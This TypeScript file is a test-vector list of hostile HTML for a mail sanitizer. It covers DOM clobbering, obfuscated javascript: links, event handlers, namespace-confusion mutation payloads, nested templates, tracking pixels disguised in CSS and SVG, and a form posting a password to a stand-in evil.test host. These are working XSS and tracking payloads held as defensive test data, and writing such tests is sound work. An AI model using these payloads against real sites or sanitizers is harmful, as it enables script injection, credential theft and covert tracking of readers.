import type { SanitizeProfile } from './sanitize-profiles';

/** One hostile input and what must survive of it. */
export interface SanitizerVector {
  /** What the payload tries. */
  name: string;
  /** The family it belongs to. */
  family:
    | 'dom-clobbering'
    | 'script-url'
    | 'namespace-confusion'
    | 'nested-template'
    | 'event-handler'
    | 'remote-resource'
    | 'document-level'
    | 'svg-presentation-url'
    | 'unterminated-url'
    | 'comment-in-url'
    | 'css'
    | 'structure';
  html: string;
  /** Profiles to run it against; both when absent. */
  profiles?: readonly SanitizeProfile[];
  /** Texts the clean output must still contain (the harmless part of the body is kept). */
  keeps?: readonly string[];
}

const deep = (depth: number, inner: string): string => '<div>'.repeat(depth) + inner + '</div>'.repeat(depth);

/**
 * Hostile HTML every profile must neutralise: the payload families DOMPurify's own suite publishes
 * (DOM clobbering, script addresses with control or invisible characters, namespace-confusion
 * mutation, nested templates) and the ones that matter for mail (remote images in every disguise,
 * document-level elements, style imports, very deep trees).
 */
export const SANITIZER_VECTORS: readonly SanitizerVector[] = [
  // DOM clobbering
  {
    name: 'img named after a document property',
    family: 'dom-clobbering',
    html: '<img name="cookie" src="data:image/png;base64,AAAA">',
  },
  {
    name: 'form clobbering attributes',
    family: 'dom-clobbering',
    html: '<form id="x"><input name="attributes"><input name="nodeName"></form>text',
    keeps: ['text'],
  },
  {
    name: 'anchor id location',
    family: 'dom-clobbering',
    html: '<a id="location" href="https://example.com/">x</a>',
    keeps: ['x'],
  },
  {
    name: 'id getElementById',
    family: 'dom-clobbering',
    html: '<div id="getElementById">y</div><img id="createElement">',
    keeps: ['y'],
  },
  {
    name: 'name __proto__',
    family: 'dom-clobbering',
    html: '<img name="__proto__"><a name="defaultView" href="#">z</a>',
    keeps: ['z'],
  },

  // Script addresses with control or invisible characters
  { name: 'plain javascript link', family: 'script-url', html: '<a href="javascript:alert(1)">a</a>', keeps: ['a'] },
  {
    name: 'mixed case and entity',
    family: 'script-url',
    html: '<a href="JaVa&#115;cript:alert(1)">b</a>',
    keeps: ['b'],
  },
  { name: 'tab inside scheme', family: 'script-url', html: '<a href="java&#x09;script:alert(1)">c</a>', keeps: ['c'] },
  {
    name: 'newline inside scheme',
    family: 'script-url',
    html: '<a href="java&#x0A;script:alert(1)">d</a>',
    keeps: ['d'],
  },
  {
    name: 'leading control character',
    family: 'script-url',
    html: '<a href="&#x01;javascript:alert(1)">e</a>',
    keeps: ['e'],
  },
  {
    name: 'leading blanks and NUL',
    family: 'script-url',
    html: '<a href=" \u0000 javascript:alert(1)">f</a>',
    keeps: ['f'],
  },
  {
    name: 'zero-width space inside scheme',
    family: 'script-url',
    html: '<a href="java\u200bscript:alert(1)">g</a>',
    keeps: ['g'],
  },
  { name: 'colon entity', family: 'script-url', html: '<a href="javascript&colon;alert(1)">h</a>', keeps: ['h'] },
  { name: 'vbscript', family: 'script-url', html: '<a href="vbscript:msgbox(1)">i</a>', keeps: ['i'] },
  {
    name: 'data html link',
    family: 'script-url',
    html: '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">j</a>',
    keeps: ['j'],
  },
  {
    name: 'svg xlink javascript',
    family: 'script-url',
    html: '<svg><a xlink:href="javascript:alert(1)"><text x="0" y="10">k</text></a></svg>',
    profiles: ['mail'],
  },
  { name: 'javascript image source', family: 'script-url', html: '<img src="javascript:alert(1)">l', keeps: ['l'] },
  {
    name: 'area javascript',
    family: 'script-url',
    html: '<map name="m"><area href="javascript:alert(1)" shape="rect" coords="0,0,1,1"></map>',
    profiles: ['mail'],
  },

  // Event handlers and scripts
  { name: 'img onerror', family: 'event-handler', html: '<img src=x onerror=alert(1)>' },
  { name: 'svg onload', family: 'event-handler', html: '<svg onload=alert(1)><circle r="1"/></svg>' },
  { name: 'script element', family: 'event-handler', html: '<p>m</p><script>alert(1)</script>', keeps: ['m'] },
  { name: 'body onload', family: 'event-handler', html: '<body onload="alert(1)"><p>n</p></body>', keeps: ['n'] },
  {
    name: 'details ontoggle',
    family: 'event-handler',
    html: '<details open ontoggle=alert(1)><summary>o</summary></details>',
    profiles: ['mail'],
    keeps: ['o'],
  },
  {
    name: 'svg animate href',
    family: 'event-handler',
    html: '<svg><a><animate attributeName="href" values="javascript:alert(1)"/><text y="10">p</text></a></svg>',
    profiles: ['mail'],
  },
  {
    name: 'iframe srcdoc',
    family: 'event-handler',
    html: '<iframe srcdoc="<script>alert(1)</script>"></iframe>q',
    keeps: ['q'],
  },
  {
    name: 'object and embed',
    family: 'event-handler',
    html: '<object data="https://evil.test/x.swf"></object><embed src="https://evil.test/x.swf">',
  },

  // Namespace confusion and mutation
  {
    name: 'form math mglyph style',
    family: 'namespace-confusion',
    html: '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>',
  },
  {
    name: 'svg p style id',
    family: 'namespace-confusion',
    html: '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">',
  },
  {
    name: 'math mi mglyph svg mtext textarea',
    family: 'namespace-confusion',
    html: '<math><mi><mglyph><svg><mtext><textarea><path id="</textarea><img onerror=alert(1) src=1>">',
  },
  {
    name: 'svg style with img',
    family: 'namespace-confusion',
    html: '<svg><style><img src=x onerror=alert(1)></style></svg>',
  },
  {
    name: 'annotation-xml html',
    family: 'namespace-confusion',
    html: '<math><annotation-xml encoding="text/html"><style><img src onerror=alert(1)></style></annotation-xml></math>',
  },
  {
    name: 'noscript title',
    family: 'namespace-confusion',
    html: '<noscript><p title="</noscript><img src=x onerror=alert(1)>">',
  },
  {
    name: 'foreignObject style iframe',
    family: 'namespace-confusion',
    html: '<svg><foreignobject><p><style><p title="</style><iframe onload&#x3d;alert(1)<!--"></style>',
  },
  { name: 'xmp title', family: 'namespace-confusion', html: '<xmp><p title="</xmp><img src=x onerror=alert(1)>">' },
  {
    name: 'table anchor table',
    family: 'namespace-confusion',
    html: '<table><a><table><td><img src onerror=alert(1)></td></table></a></table>',
  },
  { name: 'comment breakout', family: 'namespace-confusion', html: '<!--><img src=x onerror=alert(1)>-->' },
  { name: 'cdata in svg', family: 'namespace-confusion', html: '<svg><![CDATA[><img src=x onerror=alert(1)>]]></svg>' },

  // Nested templates
  {
    name: 'template in template',
    family: 'nested-template',
    html: '<template><template><script>alert(1)</script></template></template>r',
    keeps: ['r'],
  },
  {
    name: 'template with handler',
    family: 'nested-template',
    html: '<template><img src=x onerror=alert(1)></template>s',
    keeps: ['s'],
  },
  {
    name: 'declarative shadow root',
    family: 'nested-template',
    html: '<div><template shadowrootmode="open"><img src=x onerror=alert(1)></template>t</div>',
    keeps: ['t'],
  },
  {
    name: 'template style breakout',
    family: 'nested-template',
    html: '<template><style></template><img src=x onerror=alert(1)></style>',
  },

  // Remote resources (mail tracking pixels in every disguise)
  {
    name: 'tracking pixel',
    family: 'remote-resource',
    html: '<img src="https://tracker.test/p.gif" width="1" height="1" alt="u">',
    profiles: ['mail'],
  },
  {
    name: 'protocol-relative image',
    family: 'remote-resource',
    html: '<img src="//tracker.test/p.gif">',
    profiles: ['mail'],
  },
  {
    name: 'srcset',
    family: 'remote-resource',
    html: '<img srcset="https://tracker.test/a.png 1x, https://tracker.test/b.png 2x">',
    profiles: ['mail'],
  },
  {
    name: 'picture source',
    family: 'remote-resource',
    html: '<picture><source srcset="https://tracker.test/a.webp"><img src="https://tracker.test/a.png"></picture>',
    profiles: ['mail'],
  },
  {
    name: 'svg feImage',
    family: 'remote-resource',
    html: '<svg><filter id="f"><feImage href="https://tracker.test/x.png"/></filter><rect filter="url(#f)" width="9" height="9"/></svg>',
    profiles: ['mail'],
  },
  {
    name: 'svg feImage xlink',
    family: 'remote-resource',
    html: '<svg><filter id="f"><feImage xlink:href="https://tracker.test/x.png"/></filter></svg>',
    profiles: ['mail'],
  },
  {
    name: 'svg image',
    family: 'remote-resource',
    html: '<svg><image href="https://tracker.test/x.png" width="9" height="9"/></svg>',
    profiles: ['mail'],
  },
  {
    name: 'svg use external',
    family: 'remote-resource',
    html: '<svg><use href="https://tracker.test/s.svg#a"/></svg>',
    profiles: ['mail'],
  },
  {
    name: 'table background attribute',
    family: 'remote-resource',
    html: '<table background="https://tracker.test/bg.png"><tr><td background="https://tracker.test/td.png">v</td></tr></table>',
    profiles: ['mail'],
    keeps: ['v'],
  },
  {
    name: 'style url',
    family: 'remote-resource',
    html: '<div style="background:#fff url(https://tracker.test/bg.png) no-repeat">w</div>',
    profiles: ['mail'],
    keeps: ['w', '#fff'],
  },
  {
    name: 'style url escaped',
    family: 'remote-resource',
    html: '<div style="background-image: u\\72l(https://tracker.test/bg.png)">x</div>',
    profiles: ['mail'],
    keeps: ['x'],
  },
  {
    name: 'style url with comment',
    family: 'remote-resource',
    html: '<div style="background-image: url/**/(https://tracker.test/bg.png)">y</div>',
    profiles: ['mail'],
    keeps: ['y'],
  },
  {
    name: 'style image-set strings',
    family: 'remote-resource',
    html: '<div style="background-image: image-set(\'https://tracker.test/a.png\' 1x)">z</div>',
    profiles: ['mail'],
    keeps: ['z'],
  },
  {
    name: 'style list image',
    family: 'remote-resource',
    html: '<ul style="list-style-image:url(\'https://tracker.test/b.png\')"><li>item</li></ul>',
    profiles: ['mail'],
    keeps: ['item'],
  },
  {
    name: 'style element url',
    family: 'remote-resource',
    html: '<style>.a{background:url("https://tracker.test/c.png")}</style><p class="a">aa</p>',
    profiles: ['mail'],
    keeps: ['aa'],
  },
  {
    name: 'web font',
    family: 'remote-resource',
    html: '<style>@font-face{font-family:x;src:url(https://tracker.test/f.woff2)}</style><p>bb</p>',
    profiles: ['mail'],
    keeps: ['bb'],
  },
  {
    name: 'video poster',
    family: 'remote-resource',
    html: '<video poster="https://tracker.test/p.png"><source src="https://tracker.test/v.mp4"></video>',
    profiles: ['mail'],
  },
  {
    name: 'svg data image',
    family: 'remote-resource',
    html: '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+PC9zdmc+">',
  },
  {
    name: 'relative image to own origin',
    family: 'remote-resource',
    html: '<img src="/api/v1/current?drop=1">',
    profiles: ['mail'],
  },

  // SVG presentation attributes are CSS values: an external url() in them fetches a document or image
  {
    name: 'filter attribute',
    family: 'svg-presentation-url',
    html: '<svg><rect filter="url(https://tracker.test/f.svg#f)" width="9" height="9"/></svg>',
    profiles: ['mail'],
  },
  {
    name: 'fill and stroke attributes',
    family: 'svg-presentation-url',
    html: '<svg><circle r="4" fill="url(https://tracker.test/p.svg#g)" stroke="url(\'https://tracker.test/s.svg#g\') red"/></svg>',
    profiles: ['mail'],
  },
  {
    name: 'mask and clip-path attributes',
    family: 'svg-presentation-url',
    html: '<svg><rect mask="url(https://tracker.test/m.svg#m)" clip-path="url(//tracker.test/c.svg#c)" width="9" height="9"/></svg>',
    profiles: ['mail'],
  },
  {
    name: 'marker attributes',
    family: 'svg-presentation-url',
    html:
      '<svg><path d="M0 0L9 9" marker-start="url(https://tracker.test/k.svg#a)" ' +
      'marker-mid="url(https://tracker.test/k.svg#b)" marker-end="url(https://tracker.test/k.svg#c)"/></svg>',
    profiles: ['mail'],
  },
  {
    name: 'cursor attribute',
    family: 'svg-presentation-url',
    html: '<svg><rect cursor="url(https://tracker.test/c.png), auto" width="9" height="9"/></svg>',
    profiles: ['mail'],
  },
  {
    name: 'attributes on the svg element itself',
    family: 'svg-presentation-url',
    html:
      '<svg width="20" height="20" filter="url(https://tracker.test/f.svg#f)" cursor="url(https://tracker.test/c.png),auto" ' +
      'fill="url(https://tracker.test/p.svg#p)"><rect width="9" height="9"/></svg>s1',
    profiles: ['mail'],
    keeps: ['s1', 'width="20"'],
  },
  {
    name: 'escaped url in an attribute',
    family: 'svg-presentation-url',
    html: '<svg><rect fill="u\\72l(https://tracker.test/p.svg#g)" stroke="url(https:/\\2f tracker.test/s.svg#g)" width="9" height="9"/></svg>',
    profiles: ['mail'],
  },
  {
    name: 'unterminated url in an attribute',
    family: 'svg-presentation-url',
    html: '<svg><rect fill="url(https://tracker.test/p.svg#g" width="9" height="9"/></svg>',
    profiles: ['mail'],
  },
  {
    name: 'local reference is kept',
    family: 'svg-presentation-url',
    html:
      '<svg><defs><linearGradient id="g"><stop offset="0" stop-color="red"/></linearGradient></defs>' +
      '<rect fill="url(#g)" transform="rotate(45)" width="9" height="9"/></svg>',
    profiles: ['mail'],
    keeps: ['fill="url(#g)"', 'transform="rotate(45)"'],
  },

  // An unterminated url() still loads: browsers close it at the end of the text
  {
    name: 'style attribute, bare address',
    family: 'unterminated-url',
    html: '<div style="color:red;background:url(https://tracker.test/u.png">u1</div>',
    profiles: ['mail'],
    keeps: ['u1', 'color:red'],
  },
  {
    name: 'style attribute, quoted address',
    family: 'unterminated-url',
    html: '<div style="background:url(\'https://tracker.test/u.png">u2</div>',
    profiles: ['mail'],
    keeps: ['u2'],
  },
  {
    name: 'style element',
    family: 'unterminated-url',
    html: '<style>p{background:url(https://tracker.test/u.png</style><p>u3</p>',
    profiles: ['mail'],
    keeps: ['u3'],
  },
  {
    name: 'image-set without its end',
    family: 'unterminated-url',
    html: '<div style="background-image:image-set(\'https://tracker.test/a.png\' 1x">u4</div>',
    profiles: ['mail'],
    keeps: ['u4'],
  },
  {
    name: 'cursor in a style attribute',
    family: 'unterminated-url',
    html: '<p style="cursor:url(https://tracker.test/c.png">u5</p>',
    profiles: ['mail'],
    keeps: ['u5'],
  },

  // A comment opener inside url() or a string is no comment; stripping it leaves an open url() behind
  {
    name: 'bare address with a comment opener',
    family: 'comment-in-url',
    html: '<div style="background:url(https://tracker.test/a/*x.png)">c1</div>',
    profiles: ['mail'],
    keeps: ['c1'],
  },
  {
    name: 'style element address with a comment opener',
    family: 'comment-in-url',
    html: '<style>p{background:url(https://tracker.test/a/*.png)} b{color:red}</style><p>c2</p>',
    profiles: ['mail'],
    keeps: ['c2', 'b{color:red}'],
  },
  {
    name: 'quoted address with a comment opener',
    family: 'comment-in-url',
    html: '<div style="background:url(\'https://tracker.test/a/*x.png\')">c3</div>',
    profiles: ['mail'],
    keeps: ['c3'],
  },
  {
    name: 'comment opener in a string before an address',
    family: 'comment-in-url',
    html: '<style>p::before{content:"/*"}p{background:url(https://tracker.test/b.png)}</style><p>c4</p>',
    profiles: ['mail'],
    keeps: ['c4', 'content:"/*"'],
  },
  {
    name: 'function name ending in url with a quote',
    family: 'comment-in-url',
    html: '<style>p{x:xurl(#a"q)}p{y:"}p{background:url(https://tracker.test/d.png)}</style><p>c5</p>',
    profiles: ['mail'],
    keeps: ['c5'],
  },

  // Document-level elements
  {
    name: 'base href',
    family: 'document-level',
    html: '<base href="https://evil.test/"><a href="x">cc</a>',
    profiles: ['mail'],
    keeps: ['cc'],
  },
  {
    name: 'meta refresh',
    family: 'document-level',
    html: '<meta http-equiv="refresh" content="0;url=https://evil.test/">dd',
    profiles: ['mail'],
    keeps: ['dd'],
  },
  {
    name: 'link stylesheet',
    family: 'document-level',
    html: '<link rel="stylesheet" href="https://evil.test/x.css">ee',
    profiles: ['mail'],
    keeps: ['ee'],
  },
  {
    name: 'link prefetch',
    family: 'document-level',
    html: '<link rel="prefetch" href="https://tracker.test/p">ff',
    profiles: ['mail'],
    keeps: ['ff'],
  },
  {
    name: 'form with password field',
    family: 'document-level',
    html: '<form action="https://evil.test/steal"><input type="password" name="p"><button formaction="https://evil.test/">gg</button></form>',
    profiles: ['mail'],
    keeps: ['gg'],
  },
  {
    name: 'full document head',
    family: 'document-level',
    html: '<html><head><meta charset="x"><title>t</title><base href="https://evil.test/"><style>p{color:red}</style></head><body><p>hh</p></body></html>',
    profiles: ['mail'],
    keeps: ['hh', 'color:red'],
  },

  // Style imports
  {
    name: '@import url',
    family: 'css',
    html: '<style>@import url("https://evil.test/x.css"); p{color:blue}</style><p>ii</p>',
    profiles: ['mail'],
    keeps: ['ii', 'color:blue'],
  },
  {
    name: '@import string',
    family: 'css',
    html: "<style>@import 'https://evil.test/x.css';</style>jj",
    profiles: ['mail'],
    keeps: ['jj'],
  },
  {
    name: '@import escaped',
    family: 'css',
    html: '<style>@\\69mport "https://evil.test/x.css";</style>kk',
    profiles: ['mail'],
    keeps: ['kk'],
  },
  {
    name: '@import after comment',
    family: 'css',
    html: '<style>/* x */@import/**/"https://evil.test/x.css";</style>ll',
    profiles: ['mail'],
    keeps: ['ll'],
  },

  // Structure
  {
    name: '300-deep nesting',
    family: 'structure',
    html: deep(300, '<img src=x onerror=alert(1)><b>deep</b>'),
    keeps: ['deep'],
  },
  { name: 'unclosed tags', family: 'structure', html: '<div><p><b>mm', keeps: ['mm'] },
];
